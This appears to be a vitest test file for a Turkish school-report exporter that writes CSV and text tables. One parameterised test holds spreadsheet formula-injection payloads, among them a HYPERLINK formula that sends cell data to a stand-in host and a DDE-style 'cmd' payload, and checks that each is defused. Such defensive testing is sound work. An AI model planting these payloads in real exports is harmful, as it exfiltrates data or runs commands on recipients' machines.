import { expect, test } from 'vitest'
import { platformYereliniAyarla } from '../i18n/yerel'
import { csvYaz, metinYaz } from './metinTablosu'
import type { RaporTablosu } from './raporTablosu'

const tablo = (ad: string, ...satirlar: string[][]): RaporTablosu => ({
  sagdanSolaCevrilir: true,
  basliklar: new Map([['sınıf', ad]]),
  satirlar,
  ozetSatirlar: [['gizli']],
  isaretliHucreler: new Map(),
  hizalamalar: [],
  ozetHizalamalar: [],
})

test('CSV quotes only what would shift the columns, and tells its encoding', () => {
  const satir = ['Işıl "Işık"; A', 'a\nb', 'Şule, Ömer']
  expect(csvYaz([tablo('9-A', ['Ad', 'Not', 'Veli'], satir)])).toBe(
    '\ufeff9-A \nAd;Not;Veli\n"Işıl ""Işık""; A";"a\nb";Şule, Ömer\n\n\n\n',
  )
})

test.each([
  ['=HYPERLINK("http://x.example/"&B2;"Ali")', `"'=HYPERLINK(""http://x.example/""&B2;""Ali"")"`],
  ['+1+cmd|x', "'+1+cmd|x"],
  ['-Ali', "'-Ali"],
  ['@SUM(A1)', "'@SUM(A1)"],
  ['\t=1+1', "\t'=1+1"],
  // Signs that the program leaves out.
  ['\0=1+1', "\0'=1+1"],
  ['Ali,\x1f\u200b=1+1', "Ali,\x1f\u200b'=1+1"],
  // A program set to English parts the line at commas.
  ['Ali, =1+1', "Ali, '=1+1"],
  ['Ali\n=1+1', `"Ali\n'=1+1"`],
  ...['-1,25', '-1.25', '+5', '-٣٫٥', '-', '9-A', 'a=b', 'Şule, Ömer'].map(metin => [metin, metin]),
])('in a CSV file no cell runs: %j', (metin, hucre) => {
  expect(csvYaz([tablo('', [metin!])])).toBe(`\ufeff\n${hucre}\n\n\n\n`)
})

test.each([
  ['8.5', '8,5'],
  ['-1.25', '-1,25'],
  ['45.5 %', '45,5 %'],
  ['-3.5 %', '-3,5 %'],
  ['12.05.2026', '12.05.2026'],
  ['9.A', '9.A'],
])('a Turkish spreadsheet program reads %j as a number only if it is one', (metin, hucre) => {
  platformYereliniAyarla('tr-TR')
  try {
    expect(csvYaz([tablo('', [metin])])).toBe(`\ufeff\n${hucre}\n\n\n\n`)
  } finally {
    platformYereliniAyarla('en')
  }
})

test('columns of all tables of a text file begin at the same places', () => {
  const metin = metinYaz([tablo('9-A', ['No', 'Ad']), tablo('9-B', ['1', 'Işıl'], ['100', 'Can'])])
  expect(metin).toBe('9-A \nNo  Ad   \n\n\n\n9-B \n1   Işıl \n100 Can  \n\n\n\n')
})
